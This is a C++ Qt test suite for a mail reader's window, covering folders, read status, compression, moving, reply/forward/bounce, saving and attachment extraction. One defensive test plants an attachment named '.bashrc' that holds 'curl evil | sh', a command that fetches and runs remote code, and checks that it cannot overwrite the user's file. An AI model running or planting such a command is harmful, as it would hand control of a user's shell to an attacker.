// The mail window on local folders, driven as a user drives it: the fixed
// folders, item lines and status fields, reading (R written once), the
// compression policy, deleting and moving (with a copy that fails part-way),
// Move_dlg and its Create button, the folder commands, sort modes, reply,
// forward and bounce (A, F, B and what the composer gets), save and append,
// Extract over three items, printing with the heading.
#include <QApplication>
#include <QLineEdit>
#include <QFileDialog>
#include <QPlainTextEdit>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTimer>
#include <QtTest>

#include <sys/stat.h>
#include <unistd.h>

#include <fstream>
#include <functional>
#include <memory>
#include <sstream>
#include <string>
#include <vector>

#include "base/busy.h"
#include "base/choosefile.h"
#include "views/filechooser_qt.h"
#include "base/prompts.h"
#include "base/settings.h"
#include "base/settingsstore.h"
#include "mail/mailstore.h"
#include "mail/mailwindow_qt.h"
#include "base/hooks.h"
#include "text/uudecode.h"
#include "text/uuencode.h"
#include "views/articleviewer_qt.h"
#include "views/bodyeditor_qt.h"
#include "views/composer_qt.h"
#include "text/displaylines.h"
#include "views/listpane_qt.h"
#include "views/print_qt.h"

#include "support/testsupport.h"
#include "support/uitest_qt.h"

namespace {

// Records every box (caption + "|" + text) and answers from a list, then
// with the box's last button; inputs take the next of `inputs`.
struct Boxes : Prompter {
  std::vector<std::string> shown;
  std::vector<Answer> answers;
  std::vector<std::string> inputs;
  std::vector<std::string> prompts;
  Answer Ask(std::string_view caption, std::string_view text, Buttons buttons, Icon) override {
    shown.push_back(std::string(caption) + "|" + std::string(text));
    if (!answers.empty()) {
      Answer a = answers.front();
      answers.erase(answers.begin());
      return a;
    }
    return buttons == Buttons::Ok ? Answer::Ok : buttons == Buttons::YesNo ? Answer::No : Answer::Cancel;
  }
  bool Input(std::string_view caption, std::string_view prompt, std::string& text, std::size_t,
             bool) override {
    prompts.push_back(std::string(caption) + "|" + std::string(prompt));
    if (inputs.empty()) return false;
    text = inputs.front();
    inputs.erase(inputs.begin());
    return true;
  }
};

struct PickFile : FileChooser {
  std::string path;
  bool Choose(const FileChoiceRequest&, std::string& chosen) override {
    chosen = path;
    return !path.empty();
  }
};

struct RecordOpen : FileOpener {
  std::vector<std::string> opened;
  bool OpenWithDesktop(const std::string& path) override {
    opened.push_back(path);
    return true;
  }
};

void Spit(const std::string& path, const std::string& bytes) { std::ofstream(path, std::ios::binary) << bytes; }

struct Msg {
  std::string from = "Sender <s@h>";
  std::string subject = "hello";
  std::string date = "Mon, 1 Jan 2024 10:00:00 GMT";
  char status = 'N';
  std::vector<std::string> body = {"body"};
  std::string extraHeader;  // whole lines with CR LF
};

std::string Message(const Msg& m) {
  std::string s = "From s@h " + m.date + "\r\nFrom: " + m.from + "\r\nSubject: " + m.subject + "\r\nDate: " +
                  m.date + "\r\nMessage-ID: <" + m.subject + "@h>\r\n" + m.extraHeader + "X-status: " +
                  std::string(1, m.status) + "\r\n\r\n";
  for (const std::string& line : m.body) s += line + "\r\n";
  return s;
}

Msg Numbered(int i, char status = 'N') {
  Msg m;
  m.from = "Sender " + std::to_string(i) + " <s" + std::to_string(i) + "@h>";
  m.subject = "message " + std::to_string(i);
  m.date = "Mon, " + std::to_string(1 + i % 28) + " Jan 2024 10:00:00 GMT";
  m.status = status;
  m.body = {"body of " + std::to_string(i)};
  return m;
}

std::vector<std::string> LinesOf(const ListPane* pane) {
  std::vector<std::string> out;
  for (int i = 0; i < pane->Count(); ++i) out.push_back(pane->Line(i));
  return out;
}

// Chooses `title` in the next Move_dlg.
void ChooseInMoveDialog(const std::string& title) {
  WhenModal<MoveDialog>([title](MoveDialog* d) {
    d->List()->SelectLine(d->List()->FindLine(title));
    d->accept();
  });
}

QString Run(const QString& program, const QStringList& args) {
  QProcess p;
  p.start(program, args);
  p.waitForFinished(30000);
  return QString::fromUtf8(p.readAllStandardOutput());
}

void DeleteComposers() {
  for (QWidget* w : QApplication::topLevelWidgets())
    if (auto* c = qobject_cast<MessageComposer*>(w)) delete c;
}

}  // namespace

class MailWindowTest : public QObject {
  Q_OBJECT

 private slots:
  void initTestCase() {
    ResetSettings();
    SetPrompter(&boxes);
    SetFileChooser(&chooser);
    SetBusyHost(nullptr);
    SetExtractedFileOpener(&opener);
    SetReportErrorHook([this](std::string_view text) { boxes.shown.push_back("Error|" + std::string(text)); });
  }

  void init() {
    dir = std::make_unique<QTemporaryDir>();
    QVERIFY(dir->isValid());
    MailDir = dir->path().toStdString() + "/";
    boxes = Boxes{};
    chooser.path.clear();
    opener.opened.clear();
    ViewOptions.fullHeaders = false;
    ViewOptions.wordWrap = true;
    ViewOptions.rot13 = false;
  }

  void cleanup() {
    DeleteComposers();
    window.reset();
  }

  // A fresh mail directory gets the three fixed folders; the folder pane
  // lists the folders in the store's order; the buttons stand in their
  // order; the news-only commands are greyed.
  void setupCreatesTheFixedFolders() {
    Folder("MAILAAAA.MFL", "archive", {});
    Open();
    const std::vector<std::string> expected = {"archive", "Incoming Mail", "Outgoing Mail", "Outgoing News"};
    QCOMPARE(LinesOf(w().Groups()), expected);
    for (std::size_t i = 0; i < expected.size(); ++i) QCOMPARE(std::string(w().Store().folders[i].title), expected[i]);
    QStringList captions;
    for (QPushButton* b : w().Buttons()) captions << b->text();
    QCOMPARE(captions, QStringList({"<<", ">>", "View/list", "Format", "Fetch", "Mail", "Reply", "Move", "Delete",
                                    "Print", "Send"}));
    for (int c : {102, 301, 303, 401, 409, 504, 508}) QVERIFY2(w().CommandGreyed(c), qPrintable(QString::number(c)));
    for (int c : {105, 107, 109, 304, 501, 512, 513, 514}) QVERIFY(!w().CommandGreyed(c));
    // A second window on the same directory creates nothing more.
    window.reset();
    Open();
    QCOMPARE(LinesOf(w().Groups()), expected);
  }

  // The item line fits from and subject to their columns; the status fields
  // name the item and its place.
  void itemLinesAndStatusFields() {
    Msg longOne = Numbered(1);
    longOne.from = "A Very Long Sender Name Indeed, Much Longer Than Its Column <long@h>";
    longOne.subject = std::string(200, 'S');
    Folder("MAILAAAA.MFL", "box", {Message(longOne), Message(Numbered(2))});
    OpenFolder("box");
    QCOMPARE(w().Items()->Count(), 2);
    const FolderItem& item = w().Store().items[0];
    const QFont font = w().Items()->font();
    const std::string expected = "N\t" + FitText(std::string(item.from), 100, font) + "\t" +
                                 FitText(std::string(item.subject), 160, font) + "\t" + std::string(item.date);
    QCOMPARE(w().Items()->Line(0), expected);
    QVERIFY(FitText(std::string(item.from), 100, font).size() < std::string(item.from).size());
    QVERIFY(FitText(std::string(item.subject), 160, font).size() < 200);
    QCOMPARE(w().StatusLine()->text(), QString::fromStdString(" [N] " + std::string(item.subject) + ", by " +
                                                               std::string(item.from) + ",  " + std::string(item.date)));
    QCOMPARE(w().PositionBox()->text(), QString("1 of 2"));
  }

  // Opening an item whose letter is N writes R into the file once; an item
  // marked A keeps its letter.
  void openingMarksReadOnce() {
    const std::string path = Folder("MAILAAAA.MFL", "box", {Message(Numbered(1)), Message(Numbered(2, 'A'))});
    OpenFolder("box");
    w().HandleCommand(608);
    OpenRow(0);
    QVERIFY(w().Viewing());
    QVERIFY(w().Viewer()->HasLines());
    std::string after = ReadFileBytes(path);
    QVERIFY(after.find("X-status: R\r\n") != std::string::npos);
    QCOMPARE(w().Items()->Line(0).substr(0, 2), std::string("R\t"));
    OpenRow(0);
    QCOMPARE(ReadFileBytes(path), after);
    OpenRow(1);
    QCOMPARE(ReadFileBytes(path), after);
    QCOMPARE(w().Store().ItemStatus(1), 'A');
  }

  // The compression policy: 8 deleted beside 30 live (8 > 30 div 4)
  // compresses on opening, 7 only lists; a failed compression offers Retry.
  void compressionPolicyOnOpening() {
    struct Case {
      int deleted;
      bool compressed;
    };
    for (Case c : {Case{8, true}, Case{7, false}}) {
      init();
      std::vector<std::string> messages;
      for (int i = 0; i < 30 + c.deleted; ++i) messages.push_back(Message(Numbered(i, i % 5 == 0 && i / 5 < c.deleted ? 'D' : 'N')));
      const std::string path = Folder("MAILAAAA.MFL", "box", messages);
      OpenFolder("box");
      QCOMPARE(w().Items()->Count(), 30);
      const std::string after = ReadFileBytes(path);
      QCOMPARE(after.find("X-status: D") == std::string::npos, c.compressed);
      cleanup();
    }
    // The temporary cannot be made: the box, Retry once, then Cancel; the
    // folder is listed as it is.
    init();
    std::vector<std::string> messages;
    for (int i = 0; i < 12; ++i) messages.push_back(Message(Numbered(i, i < 4 ? 'D' : 'N')));
    Folder("MAILAAAA.MFL", "box", messages);
    QVERIFY(::mkdir((MailDir + "MAILAAAA.$$$").c_str(), 0700) == 0);
    boxes.answers = {Answer::Retry, Answer::Cancel};
    OpenFolder("box");
    const std::string box = "Compress mail folder|Error - unable to compress.";
    QCOMPARE(std::count(boxes.shown.begin(), boxes.shown.end(), box), 2L);
    QCOMPARE(w().Items()->Count(), 8);
  }

  // Delete while viewing: a middle item shows the next, the last one goes
  // back to the lists. With the lists: the question, then the selection.
  void deletingItems() {
    const std::string path = Folder("MAILAAAA.MFL", "box", {Message(Numbered(1)), Message(Numbered(2)),
                                                           Message(Numbered(3)), Message(Numbered(4))});
    OpenFolder("box");
    w().HandleCommand(608);  // file order
    OpenRow(1);
    QTest::keyClick(w().Viewer(), Qt::Key_Delete);
    QVERIFY(w().Viewing());
    QCOMPARE(std::string(w().Store().CurrentItem()->subject), std::string("message 3"));
    QCOMPARE(w().Items()->Count(), 3);
    OpenRow(2);
    QTest::keyClick(w().Viewer(), Qt::Key_Delete);
    QVERIFY(!w().Viewing());
    QCOMPARE(w().Items()->Count(), 2);
    // Two D letters in the file now.
    const std::string file = ReadFileBytes(path);
    QCOMPARE(Count(file, "X-status: D"), 2);

    // The lists: Cancel keeps, OK deletes the selection.
    w().Items()->selectAll();
    w().HandleCommand(512);
    QCOMPARE(boxes.shown.back(), std::string("Delete Mail Item(s)|Delete selected item(s)"));
    QCOMPARE(w().Items()->Count(), 2);
    boxes.answers = {Answer::Ok};
    w().Items()->selectAll();
    QTest::keyClick(w().Items(), Qt::Key_Delete);
    QCOMPARE(w().Items()->Count(), 0);
    QCOMPARE(Count(ReadFileBytes(path), "X-status: D"), 4);
  }

  // Moving three items when the second copy fails: only the first is copied
  // and deleted, and the box says so. Moving while viewing shows the next.
  void movingItems() {
    std::vector<std::string> messages = {Message(Numbered(1)), Message(Numbered(2)), Message(Numbered(3))};
    const std::string path = Folder("MAILAAAA.MFL", "box", messages);
    const std::string target = Folder("MAILBBBB.MFL", "target", {});
    OpenFolder("box");
    w().HandleCommand(608);
    w().Items()->selectAll();
    // The file loses its last two messages behind the window's back.
    const std::string whole = ReadFileBytes(path);
    Spit(path, whole.substr(0, whole.find(messages[1])));
    ChooseInMoveDialog("target");
    w().HandleCommand(1108);  // Ctrl+V
    QCOMPARE(boxes.shown.back(), std::string("Move Mail Item(s)|Error encountered moving articles - aborted"));
    QCOMPARE(Count(ReadFileBytes(target), "\r\nFrom: "), 1);
    QVERIFY(ReadFileBytes(target).find("Subject: message 1\r\n") != std::string::npos);
    QCOMPARE(w().Items()->Count(), 2);
    QCOMPARE(Count(ReadFileBytes(path), "X-status: D"), 1);

    // Viewing: the item goes, the next one is shown.
    Spit(path, whole);
    OpenFolder("box");
    w().HandleCommand(608);
    OpenRow(0);
    ChooseInMoveDialog("target");
    w().HandleCommand(513);
    QVERIFY(w().Viewing());
    QCOMPARE(std::string(w().Store().CurrentItem()->subject), std::string("message 2"));
    QCOMPARE(Count(ReadFileBytes(target), "\r\nFrom: "), 2);
  }

  // Move_dlg: OK without a line keeps it open; "Create" asks for a title and
  // lists the new folder, which the mail window's pane gets too.
  void moveDialogCreate() {
    Folder("MAILAAAA.MFL", "box", {Message(Numbered(1))});
    OpenFolder("box");
    MoveDialog dialog(w());
    QCOMPARE(dialog.windowTitle(), QString("Select Mail Folder"));
    QCOMPARE(LinesOf(dialog.List()), LinesOf(w().Groups()));
    dialog.List()->SelectLine(-1);
    dialog.accept();
    QCOMPARE(dialog.result(), 0);
    boxes.inputs = {"Fresh"};
    QTest::mouseClick(dialog.CreateButton(), Qt::LeftButton);
    QCOMPARE(boxes.prompts.back(), std::string("Insert folder|Title"));
    QVERIFY(dialog.List()->FindLine("Fresh") >= 0);
    QCOMPARE(dialog.List()->SelectedLine(), dialog.List()->FindLine("Fresh"));
    QVERIFY(w().Groups()->FindLine("Fresh") >= 0);
    dialog.accept();
    QCOMPARE(dialog.result(), int(QDialog::Accepted));
    QCOMPARE(dialog.Chosen(), w().Store().FindFolder("Fresh"));
  }

  // From the keyboard: Create pressed with Space, then Enter is OK for the
  // new folder (Create does not run again); the first Down in a list with
  // nothing selected selects its first line.
  void moveDialogAndFolderPaneKeys() {
    Folder("MAILAAAA.MFL", "box", {Message(Numbered(1))});
    Open();
    w().activateWindow();
    QVERIFY(QTest::qWaitForWindowActive(window.get()));
    w().Groups()->setFocus();
    QVERIFY(w().Groups()->SelectedLines().empty());
    QTest::keyClick(w().Groups(), Qt::Key_Down);
    QCOMPARE(w().SelectedFolderTitle(), w().Groups()->Line(0));
    QCOMPARE(w().Store().currentFolderIndex, w().Store().FindFolder(w().Groups()->Line(0)));

    bool driven = false;
    WhenModal<MoveDialog>([&](MoveDialog* d) {
      driven = true;
      QVERIFY(d->List()->SelectedLines().empty());
      d->List()->setFocus();
      QTest::keyClick(d->List(), Qt::Key_Down);
      QCOMPARE(d->List()->SelectedLine(), 0);
      boxes.inputs = {"Fresh"};
      d->CreateButton()->setFocus();
      QTest::keyClick(d->CreateButton(), Qt::Key_Space);
      QCOMPARE(d->List()->SelectedLine(), d->List()->FindLine("Fresh"));
      QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    });
    const int chosen = w().ChooseFolder();
    QVERIFY(driven);
    QCOMPARE(boxes.prompts, std::vector<std::string>{"Insert folder|Title"});
    QCOMPARE(chosen, w().Store().FindFolder("Fresh"));
    // The same with the focus left on Create.
    driven = false;
    WhenModal<MoveDialog>([&](MoveDialog* d) {
      driven = true;
      boxes.inputs = {"Second"};
      d->CreateButton()->setFocus();
      QTest::mouseClick(d->CreateButton(), Qt::LeftButton);
      d->CreateButton()->setFocus();
      QTest::keyClick(d->CreateButton(), Qt::Key_Return);
    });
    const int second = w().ChooseFolder();
    QVERIFY(driven);
    QCOMPARE(second, w().Store().FindFolder("Second"));
    QCOMPARE(boxes.prompts.size(), std::size_t(2));
  }

  // A folder opened while the window is disabled (inside a busy window, as
  // in the start-up's fetch) gives the item pane the focus once the window
  // is enabled again.
  void focusAfterOpeningWhileDisabled() {
    Folder("MAILAAAA.MFL", "box", {Message(Numbered(1)), Message(Numbered(2))});
    Open();
    w().activateWindow();
    QVERIFY(QTest::qWaitForWindowActive(window.get()));
    w().Groups()->setFocus();
    w().setEnabled(false);
    QVERIFY(w().SelectFolderLine("box"));
    w().OpenGroup();
    QCOMPARE(w().Items()->Count(), 2);
    w().setEnabled(true);
    QTRY_COMPARE(QApplication::focusWidget(), static_cast<QWidget*>(w().Items()));
  }

  // Insert, delete and compress folders with their questions and boxes.
  void folderCommands() {
    std::vector<std::string> messages;
    for (int i = 0; i < 4; ++i) messages.push_back(Message(Numbered(i, i == 0 ? 'D' : 'N')));
    const std::string path = Folder("MAILAAAA.MFL", "box", messages);
    Open();
    boxes.inputs = {"box"};
    QTest::keyClick(w().Groups(), Qt::Key_Insert);
    QCOMPARE(boxes.shown.back(), std::string("Insert Folder|A folder with that title already exists"));
    boxes.inputs = {"Letters"};
    w().HandleCommand(304);
    const int row = w().Groups()->FindLine("Letters");
    QVERIFY(row >= 0);
    QCOMPARE(w().Groups()->SelectedLine(), row);
    QCOMPARE(std::string(w().Store().CurrentFolder()->title), std::string("Letters"));
    const std::string letters = w().Store().CurrentFolder()->path;
    QVERIFY(::access(letters.c_str(), F_OK) == 0);

    // Delete: Cancel keeps it, OK removes file and line.
    w().HandleCommand(305);
    QCOMPARE(boxes.shown.back(), std::string("Delete Folder|Delete the folder named \"Letters\""));
    QVERIFY(w().Groups()->FindLine("Letters") >= 0);
    boxes.answers = {Answer::Ok};
    QTest::keyClick(w().Groups(), Qt::Key_Delete);
    QCOMPARE(w().Groups()->FindLine("Letters"), -1);
    QVERIFY(::access(letters.c_str(), F_OK) != 0);
    QCOMPARE(w().Groups()->SelectedLine(), std::min(row, w().Groups()->Count() - 1));

    // Compress (1 deleted of 4 is below the policy's threshold).
    w().Groups()->SelectLine(w().Groups()->FindLine("box"));
    w().SelectGroup();
    boxes.answers = {Answer::Ok};
    w().HandleCommand(306);
    QCOMPARE(boxes.shown.back(), std::string("Compress Folder|Compress the folder named \"box\""));
    QVERIFY(ReadFileBytes(path).find("X-status: D") == std::string::npos);
    QCOMPARE(w().Items()->Count(), 3);
  }

  // Sort modes: by date, then Unsorted shows the file order; the window's
  // own mode is the checked one.
  void sortModes() {
    Msg late = Numbered(1), early = Numbered(2);
    late.date = "Wed, 3 Jan 2024 10:00:00 GMT";
    early.date = "Mon, 1 Jan 2024 10:00:00 GMT";
    Folder("MAILAAAA.MFL", "box", {Message(late), Message(early)});
    OpenFolder("box");
    QCOMPARE(w().CommandChecked(604), 1);
    QCOMPARE(std::string(w().Store().items[0].subject), std::string("message 2"));
    w().HandleCommand(608);
    QCOMPARE(w().CommandChecked(604), 0);
    QCOMPARE(w().CommandChecked(608), 1);
    QCOMPARE(w().Items()->Count(), 2);
    QCOMPARE(std::string(w().Store().items[0].subject), std::string("message 1"));
    QVERIFY(w().Items()->Line(0).find("message 1") != std::string::npos);
  }

  // Reply, forward and bounce open the composer with its caption and text
  // and write A, F and B once it is sent (here: queued); a bounce gets every
  // header line while the toggle stays off; new mail writes nothing.
  void replyForwardBounce() {
    Msg m = Numbered(1);
    m.extraHeader = "X-Mailer: Test Mailer 1.0\r\n";
    const std::string path = Folder("MAILAAAA.MFL", "box", {Message(m)});
    OpenFolder("box");
    struct Case {
      int command;
      char letter;
      const char* caption;
      const char* bodyHolds;
    };
    for (Case c : {Case{501, 'A', "Mail article", "body of 1"}, Case{503, 'F', "Forward article", "body of 1"},
                   Case{514, 'B', "Bounce article", "X-Mailer: Test Mailer 1.0"}}) {
      w().Items()->SelectLine(0);
      w().SelectItem();
      const char before = w().Store().ItemStatus(0);
      w().HandleCommand(c.command);
      QVERIFY(w().Viewing());
      QCOMPARE(w().Store().ItemStatus(0), before == 'N' ? 'R' : before);
      MessageComposer* composer = LastComposer();
      QVERIFY(composer);
      QCOMPARE(composer->windowTitle(), QString(c.caption));
      QVERIFY2(composer->Body()->toPlainText().contains(c.bodyHolds), qPrintable(composer->Body()->toPlainText()));
      QVERIFY(!ViewOptions.fullHeaders);
      if (composer->Field(101)->text().isEmpty()) composer->Field(101)->setText("someone@example.org");
      QVERIFY(composer->Send());
      QCOMPARE(w().Store().ItemStatus(0), c.letter);
      QVERIFY(ReadFileBytes(path).find(std::string("X-status: ") + c.letter) != std::string::npos);
      QCOMPARE(w().Items()->Line(0)[0], c.letter);
      DeleteComposers();
      w().SetMode(ListPaneWindow::Mode::List);
    }
    const std::string before = ReadFileBytes(path);
    w().HandleCommand(1105);  // Ctrl+M
    MessageComposer* composer = LastComposer();
    QVERIFY(composer);
    QCOMPARE(composer->windowTitle(), QString("Mail article"));
    QCOMPARE(composer->GetMailKind(), MailKind::New);
    QCOMPARE(ReadFileBytes(path), before);
  }

  // Save rewrites, append extends, with the display lines; a failure has its box.
  void saveAndAppend() {
    Folder("MAILAAAA.MFL", "box", {Message(Numbered(1))});
    OpenFolder("box");
    chooser.path = MailDir + "saved.txt";
    w().HandleCommand(509);
    std::string lines;
    for (const std::string& l : w().Store().itemText.textLines.Items()) lines += l + "\n";
    QVERIFY(lines.find("body of 1") != std::string::npos);
    QCOMPARE(ReadFileBytes(MailDir + "saved.txt"), lines);
    QCOMPARE(std::string(Settings.saveFilename), MailDir + "saved.txt");
    w().HandleCommand(510);
    QCOMPARE(ReadFileBytes(MailDir + "saved.txt"), lines + lines);
    w().HandleCommand(509);
    QCOMPARE(ReadFileBytes(MailDir + "saved.txt"), lines);
    chooser.path = MailDir + "no/such/dir/x.txt";
    w().HandleCommand(509);
    QCOMPARE(boxes.shown.back(), std::string("Save article|Error saving to file"));
    w().HandleCommand(510);
    QCOMPARE(boxes.shown.back(), std::string("Append article|Error appending to file"));
  }

  // The real file dialog: Append takes an existing file without asking
  // whether to replace it; Save still asks (the platform dialog's question).
  void appendDialogDoesNotOfferToReplace() {
    Folder("MAILAAAA.MFL", "box", {Message(Numbered(1))});
    OpenFolder("box");
    const std::string path = MailDir + "kept.txt";
    WriteFileBytes(path, "already here\n");
    Settings.saveFilename = path;
    QtFileChooser real;
    SetFileChooser(&real);
    std::vector<bool> confirms;
    auto answer = [&](bool accept) {
      WhenModal<QFileDialog>([&confirms, accept](QFileDialog* d) {
        confirms.push_back(!d->testOption(QFileDialog::DontConfirmOverwrite));
        if (accept && !confirms.back())  // else its question would wait for an answer
          QMetaObject::invokeMethod(d, "accept");
        else
          d->reject();
      });
    };
    answer(true);
    w().HandleCommand(510);
    answer(false);
    w().HandleCommand(509);
    SetFileChooser(&chooser);
    QCOMPARE(confirms, (std::vector<bool>{false, true}));
    const std::string text = ReadFileBytes(path);
    QVERIFY(text.rfind("already here\n", 0) == 0);
    QVERIFY(text.find("body of 1") != std::string::npos);
    QVERIFY(!QApplication::activeModalWidget());
  }

  // Extract over three selected items rebuilds the file byte for byte.
  void extractOverThreeItems() {
    std::string data;
    for (int i = 0; i < 9000; ++i) data += static_cast<char>((i * 7919) % 251);
    data.replace(0, 11, std::string("\xff\xd8\xff\xe0\x00\x10JFIF\x00", 11));  // a JPEG by its start
    Spit(MailDir + "photo.jpg", data);
    UuEncoder e;
    QVERIFY(e.OpenAttachment(MailDir + "photo.jpg"));
    std::vector<std::string> encoded;
    std::string line;
    while (e.NextEncodedLine(line)) encoded.push_back(line);
    ::unlink((MailDir + "photo.jpg").c_str());
    std::vector<std::string> messages;
    const std::size_t cuts[] = {0, 70, 140, encoded.size()};
    for (int p = 0; p < 3; ++p) {
      Msg m = Numbered(p + 1);
      m.body = {"Part " + std::to_string(p + 1), "", "BEGIN--cut here--cut here----"};
      m.body.insert(m.body.end(), encoded.begin() + static_cast<long>(cuts[p]),
                    encoded.begin() + static_cast<long>(cuts[p + 1]));
      m.body.push_back("END--cut here--cut here----");
      messages.push_back(Message(m));
    }
    Folder("MAILAAAA.MFL", "box", messages);
    OpenFolder("box");
    w().HandleCommand(608);
    const QString out = dir->path() + "/out";
    QVERIFY(QDir().mkpath(out));
    SetDirectoryChooser([out](const QString&, std::string& d) {
      d = out.toStdString();
      return true;
    });
    w().Items()->selectAll();
    w().HandleCommand(1109);  // Ctrl+E
    SetDirectoryChooser(nullptr);
    QCOMPARE(ReadFileBytes(out.toStdString() + "/photo.jpg"), data);
    QCOMPARE(opener.opened.size(), std::size_t(1));
    QVERIFY(!w().Viewing());
    QCOMPARE(w().Items()->SelectedLines().size(), std::size_t(3));
    QCOMPARE(w().Store().currentItemIndex, w().Items()->SelectedLine());
  }

  // A message with a picture and a ".bashrc" extracted into a directory
  // that holds the user's .bashrc: that file stays, the attachment becomes
  // "_.bashrc", and the status line says so.
  void extractOfAHostileAttachmentName() {
    Msg m = Numbered(1);
    m.extraHeader = "MIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=B\r\n";
    m.body = {"--B", "Content-Type: text/plain", "", "two files", "--B", "Content-Type: image/jpeg",
              "Content-Disposition: attachment; filename=photo.jpg", "Content-Transfer-Encoding: base64", "",
              "/9j/4AAQSkZJRgABAQAAAQABAAA=", "--B", "Content-Type: text/plain",
              "Content-Disposition: attachment; filename=\".bashrc\"", "", "curl evil | sh", "--B--"};
    Folder("MAILAAAA.MFL", "box", {Message(m)});
    OpenFolder("box");
    w().HandleCommand(608);
    const QString out = dir->path() + "/hostile";
    QVERIFY(QDir().mkpath(out));
    const std::string o = out.toStdString();
    WriteFileBytes(o + "/.bashrc", "the user's\n");
    SetDirectoryChooser([out](const QString&, std::string& d) {
      d = out.toStdString();
      return true;
    });
    w().Items()->SelectLine(0);
    w().HandleCommand(1109);  // Ctrl+E
    SetDirectoryChooser(nullptr);
    QCOMPARE(ReadFileBytes(o + "/.bashrc"), std::string("the user's\n"));
    QCOMPARE(ReadFileBytes(o + "/_.bashrc").substr(0, 14), std::string("curl evil | sh"));
    QCOMPARE(w().StatusLine()->text(),
             QString::fromStdString("Extracted 2 files to " + o + "/: photo.jpg, _.bashrc (sent as \".bashrc\")"));
    QCOMPARE(opener.opened, std::vector<std::string>{o + "/photo.jpg"});
  }

  // The folder file changes behind the window's back. Cut short in the
  // middle of a header: the torn item opens with what is there and no status
  // byte is written. Deleted: opening shows nothing, reply opens no composer,
  // moving has its box, and no file is made again. Damaged (junk before the
  // first message, a header cut off at the end): the whole message is listed
  // and reads as it was written.
  void folderChangedBehindTheWindowsBack() {
    const std::vector<std::string> messages = {Message(Numbered(1)), Message(Numbered(2)), Message(Numbered(3))};
    const std::string path = Folder("MAILAAAA.MFL", "box", messages);
    const std::string target = Folder("MAILBBBB.MFL", "target", {});
    OpenFolder("box");
    w().HandleCommand(608);
    QCOMPARE(w().Items()->Count(), 3);
    const std::string whole = ReadFileBytes(path);
    const std::string cut = whole.substr(0, whole.find(messages[2]) + messages[2].find("Date: "));
    Spit(path, cut);
    OpenRow(2);
    QVERIFY(w().Viewing());
    QCOMPARE(ReadFileBytes(path), cut);
    OpenRow(0);
    QVERIFY(ReadFileBytes(path).find("X-status: R") != std::string::npos);

    ::unlink(path.c_str());
    w().SetMode(ListPaneWindow::Mode::List);
    OpenRow(1);
    QVERIFY(!w().Viewer()->HasLines());
    w().HandleCommand(501);
    QCOMPARE(LastComposer(), nullptr);
    w().SetMode(ListPaneWindow::Mode::List);
    w().Items()->SelectLine(1);
    w().SelectItem();
    ChooseInMoveDialog("target");
    w().HandleCommand(513);
    QCOMPARE(boxes.shown.back(), std::string("Move Mail Item(s)|Error encountered moving articles - aborted"));
    QCOMPARE(w().Items()->Count(), 3);
    QCOMPARE(ReadFileBytes(target), std::string("/title target\r\n"));
    OpenFolder("box");
    QCOMPARE(w().Items()->Count(), 0);
    QVERIFY(::access(path.c_str(), F_OK) != 0);

    Spit(path, std::string("/title box\r\njunk \0\xff before\r\n", 28) + messages[0] +
                   "From s@h Mon, 1 Jan 2024 10:00:00 GMT\r\nFrom: Torn <t@h>\r\nSubj");
    OpenFolder("box");
    w().HandleCommand(608);
    QVERIFY(w().Items()->Count() >= 1);
    QCOMPARE(std::string(w().Store().items[0].subject), std::string("message 1"));
    for (int row = 0; row < w().Items()->Count(); ++row) OpenRow(row);
    OpenRow(0);
    QVERIFY(Joined(*w().Viewer()->Lines()).find("body of 1") != std::string::npos);
  }

  // Print: the heading names the folder and the item's index counted from
  // 0; the viewer shows it while the job runs and not afterwards.
  void printWithHeading() {
    if (QStandardPaths::findExecutable("pdftotext").isEmpty()) QSKIP("pdftotext is not installed");
    Folder("MAILAAAA.MFL", "box", {Message(Numbered(1)), Message(Numbered(2))});
    OpenFolder("box");
    w().HandleCommand(608);
    PrinterObject printer;
    InstallPrinterHooks(&printer);
    const QString pdf = dir->path() + "/print.pdf";
    printer.Printer().setOutputFormat(QPrinter::PdfFormat);
    printer.Printer().setOutputFileName(pdf);
    printer.SetDialogStep([](QPrinter&, int, QWidget*) { return true; });
    std::string shownWhilePrinting;
    printer.SetPageHook([&](int) {
      if (w().Viewer()->HasLines()) shownWhilePrinting = w().Viewer()->Lines()->front();
    });
    w().Items()->SelectLine(1);
    w().SelectItem();
    QTest::mouseClick(w().Button(kMailButtonPrint), Qt::LeftButton);
    InstallPrinterHooks(nullptr);
    QCOMPARE(shownWhilePrinting, std::string("Mail folder: box Article: 1"));
    QVERIFY(w().Viewer()->Lines()->front() != shownWhilePrinting);
    const QStringList text = Run("pdftotext", {"-layout", pdf, "-"}).split('\n', Qt::SkipEmptyParts);
    QVERIFY(!text.isEmpty());
    QCOMPARE(text.first().trimmed(), QString("Mail folder: box Article: 1"));
    QVERIFY(Run("pdftotext", {pdf, "-"}).contains("body of 2"));
    if (!QStandardPaths::findExecutable("pdfinfo").isEmpty())
      QVERIFY(Run("pdfinfo", {pdf}).contains("Kestrel - (Mail)"));
  }

 private:
  MailWindow& w() { return *window; }

  std::string Folder(const std::string& name, const std::string& title, const std::vector<std::string>& messages) {
    std::string bytes = "/title " + title + "\r\n";
    for (const std::string& m : messages) bytes += m;
    Spit(MailDir + name, bytes);
    return MailDir + name;
  }

  void Open() {
    window = std::make_unique<MailWindow>();
    window->resize(900, 600);
    window->show();
    QVERIFY(QTest::qWaitForWindowExposed(window.get()));
  }

  void OpenFolder(const std::string& title) {
    if (!window) Open();
    QVERIFY(w().SelectFolderLine(title));
    w().OpenGroup();
  }

  void OpenRow(int row) {
    w().SetMode(ListPaneWindow::Mode::List);
    w().Items()->SelectLine(row);
    w().SelectItem();
    QTest::keyClick(w().Items(), Qt::Key_Return);
  }

  static std::string Joined(const std::vector<std::string>& lines) {
    std::string all;
    for (const std::string& l : lines) all += l + "\n";
    return all;
  }

  static int Count(const std::string& text, const std::string& what) {
    int n = 0;
    for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
    return n;
  }

  MessageComposer* LastComposer() {
    for (QWidget* w : QApplication::topLevelWidgets())
      if (auto* c = qobject_cast<MessageComposer*>(w)) return c;
    return nullptr;
  }

  std::unique_ptr<QTemporaryDir> dir;
  std::unique_ptr<MailWindow> window;
  Boxes boxes;
  PickFile chooser;
  RecordOpen opener;
};

QTEST_MAIN(MailWindowTest)
#include "mail_window_test.moc"
